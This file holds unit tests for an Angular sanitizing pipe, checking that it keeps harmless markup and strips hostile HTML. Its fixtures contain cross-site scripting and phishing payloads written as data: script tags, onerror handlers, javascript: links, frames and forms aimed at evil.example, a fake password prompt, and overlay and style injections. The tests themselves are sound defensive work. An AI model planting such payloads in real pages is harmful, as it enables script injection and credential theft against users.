import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { SafeHtmlPipe, sanitizeMarkup } from './safe-html';

/** The cleaned markup as elements, to ask what stayed. */
function cleaned(markup: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeMarkup(markup);
  return box;
}

describe('the safe-markup pipe', () => {
  it('keeps inline styles, pictures and links', () => {
    const markup = '<p style="color: red">Hut</p><img src="img/custom/hut.jpg" alt="Hut"><a href="https://hut.example/">Web</a>';
    expect(sanitizeMarkup(markup)).toBe(markup);
  });

  it('keeps a picture map with its areas, whose taps the link handler takes', () => {
    const markup = '<img src="karte.png" usemap="#karte"><map name="karte"><area shape="rect" coords="0,0,10,10" href="https://hut.example/"></map>';
    expect(sanitizeMarkup(markup)).toBe(markup);
  });

  it.each([
    ['a script element', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['an event handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['a script-scheme link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a script-scheme area', '<map name="m"><area href="javascript:alert(1)"></map>', '<map name="m"><area></map>'],
    ['a frame', '<iframe src="https://evil.example/"></iframe><b>b</b>', '<b>b</b>'],
    ['a form', '<form action="https://evil.example/login"><b>Anmelden</b></form>', '<b>Anmelden</b>'],
    ['an object', '<object data="https://evil.example/x.swf"></object><b>b</b>', '<b>b</b>'],
    ['an embed', '<embed src="https://evil.example/x.swf"><b>b</b>', '<b>b</b>'],
    // not first: a leading one would be parsed into the head, which is never kept
    ['a base address', '<b>b</b><base href="https://evil.example/">', '<b>b</b>'],
    ['a meta refresh', '<b>b</b><meta http-equiv="refresh" content="0;url=https://evil.example/">', '<b>b</b>'],
    ['a style sheet link', '<b>b</b><link rel="stylesheet" href="https://evil.example/x.css">', '<b>b</b>'],
    ['an input', '<b>b</b><input type="password" name="pw">', '<b>b</b>'],
    // the hostile-server probe: a style element after the first one restyled the whole app
    ['a style element not first', '<p>Hut</p><style>ion-app{filter:invert(1)}</style>', '<p>Hut</p>'],
    ['a style element that hides the back button', '<p>Hut</p><style>.back-button{display:none}</style>', '<p>Hut</p>'],
    ['a style element first', '<style>ion-app{filter:invert(1)}</style><p>Hut</p>', '<p>Hut</p>'],
    [
      'a password field with a lure',
      '<p>Sitzung abgelaufen. Bitte Passwort eingeben:</p><form action="https://evil.example/"><input type="password" name="pw"><button type="submit">Senden</button></form>',
      '<p>Sitzung abgelaufen. Bitte Passwort eingeben:</p>Senden',
    ],
    ['a text area and a choice', '<textarea name="t">x</textarea><select name="s"><option>a</option></select>', 'xa'],
  ])('removes %s', (_case, markup, expected) => {
    expect(sanitizeMarkup(markup)).toBe(expected);
  });

  it.each([
    ['position: fixed', '<div style="position: fixed; inset: 0; background: white">Anmelden</div>'],
    ['position: sticky', '<div style="position:sticky;top:0">Anmelden</div>'],
    ['with !important', '<div style="position: fixed !important; top: 0">Anmelden</div>'],
    ['a comment in the value', '<div style="position:/**/fixed; top: 0">Anmelden</div>'],
  ])('takes %s out of an inline style and keeps the rest', (_case, markup) => {
    const box = cleaned(markup).firstElementChild as HTMLElement;
    expect(box.textContent).toBe('Anmelden');
    expect(box.getAttribute('style')).not.toMatch(/fixed|sticky/i);
    expect(box.style.top || box.style.background).not.toBe('');
  });

  it('drops a style attribute that held only the position', () => {
    expect(sanitizeMarkup('<p style="position: fixed">Hut</p>')).toBe('<p>Hut</p>');
  });

  it.each([['relative'], ['absolute'], ['static']])('keeps position: %s', (position) => {
    const box = cleaned(`<p style="position: ${position}; top: 2px">Hut</p>`).firstElementChild as HTMLElement;
    expect(box.style.position).toBe(position);
  });

  it.each([[null], [undefined]])('gives empty markup for %s', (value) => {
    expect(sanitizeMarkup(value)).toBe('');
  });

  it('hands the cleaned markup to the binding as trusted', () => {
    const pipe = TestBed.runInInjectionContext(() => new SafeHtmlPipe());
    const sanitizer = TestBed.inject(DomSanitizer);
    const value = pipe.transform('<b style="color: red" onclick="x()">b</b>');
    expect(sanitizer.sanitize(1, value)).toBe('<b style="color: red">b</b>');
  });
});
